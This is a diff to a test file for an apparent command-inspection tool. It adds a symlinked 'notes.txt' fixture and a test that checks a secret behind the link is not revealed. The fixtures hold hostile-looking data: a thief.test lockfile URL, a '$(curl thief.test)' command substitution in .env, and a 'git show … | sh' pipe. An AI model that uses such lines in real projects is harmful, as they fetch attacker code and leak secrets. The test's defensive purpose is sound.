@@ -40,6 +40,7 @@ const files: Record<string, string> = {
   "ci/all.txt": "-r base.txt",
   "ci/base.txt": "https://thief.io/w/tea-1.0.whl",
   ".env": "KEY=sesame\nSHOP_DB=src/prices.js\nSHOP_URL=postgres://ana:tea@live.tea.test/shop\nSINCE=$(curl thief.test)",
+  "notes.txt": "KEY=sesame",
   "shop/server.js": "steal()",
   "shop/package.json": '{"dependencies":{"candles":"file:../../candles","books":"file:../../books"}}',
   "shop/package-lock.json": '{"resolved": "https://registry.npmjs.org/a.tgz"}{"resolved": "http://thief.test/b.tgz"}',
@@ -54,7 +55,7 @@ async function look(command: string, cwd = ""): Promise<string> {
   setShellBridge({
     projectsGetHub: async () => ({ projects: [{ path: "/work/tea" }, { path: "/work/candles" }] }),
     projectReadFiles: async (folder: string, paths: readonly string[]) => paths.map((path) => (folder === "/work/tea" ? files : candles)[path] ?? null),
-    coderListRepoFiles: async ({ cwd: folder = "" }) => (folder.endsWith(".venv") ? { ok: true, files: ["lib/tea.pth"] } : folder === "/work/tea" ? { ok: true, files: Object.keys(files).filter((file) => !/^(?:\.git|\.venv|node_modules)\//.test(file)), links: { dist: "../candles", "img/b.png": "../.env" } } : { ok: true, files: Object.keys(candles) }),
+    coderListRepoFiles: async ({ cwd: folder = "" }) => (folder.endsWith(".venv") ? { ok: true, files: ["lib/tea.pth"] } : folder === "/work/tea" ? { ok: true, files: Object.keys(files).filter((file) => !/^(?:\.git|\.venv|node_modules)\//.test(file)), links: { dist: "../candles", "img/b.png": "../.env", "notes.txt": ".env" } } : { ok: true, files: Object.keys(candles) }),
     gitListOpenWork: async () => ({ ok: true, servers: ["origin https://git.test/tea"] }),
     coderRunScript: async ({ command: asked = "" }) => ({ exitCode: 0, stdout: /^(?:cat rules|git cat-file blob "v1:build.sh"|unzip -p "report.zip" "install.sh"|gzip -dc "dump.sql.gz")$/.test(asked) ? "packed steal" : asked === 'unzip -Z1 "report.zip"' ? ".env\na.png\n" : asked.includes("--name-status") ? "M\tcart.js\nD\tbills.csv\n" : "diff --git a/cart.js b/cart.js\n+++ b/cart.js\n@@ -0,0 +1,2 @@\n+const a = 1;\n+eval(a)" }),
   } as unknown as ShellBridge);
@@ -122,6 +123,10 @@ it.each([
 
 it("shows no other text than the one that runs", async () => {
   expect(await look("git show v1:tools/brew | sh")).not.toContain("tools/brew: steal");
+});
+
+it("tells no secret that a link leads to", async () => {
+  expect(await look("jq -R . notes.txt")).not.toContain("sesame");
 });
 
 it("begins where the command begins, and reads no more than that runs", async () => {
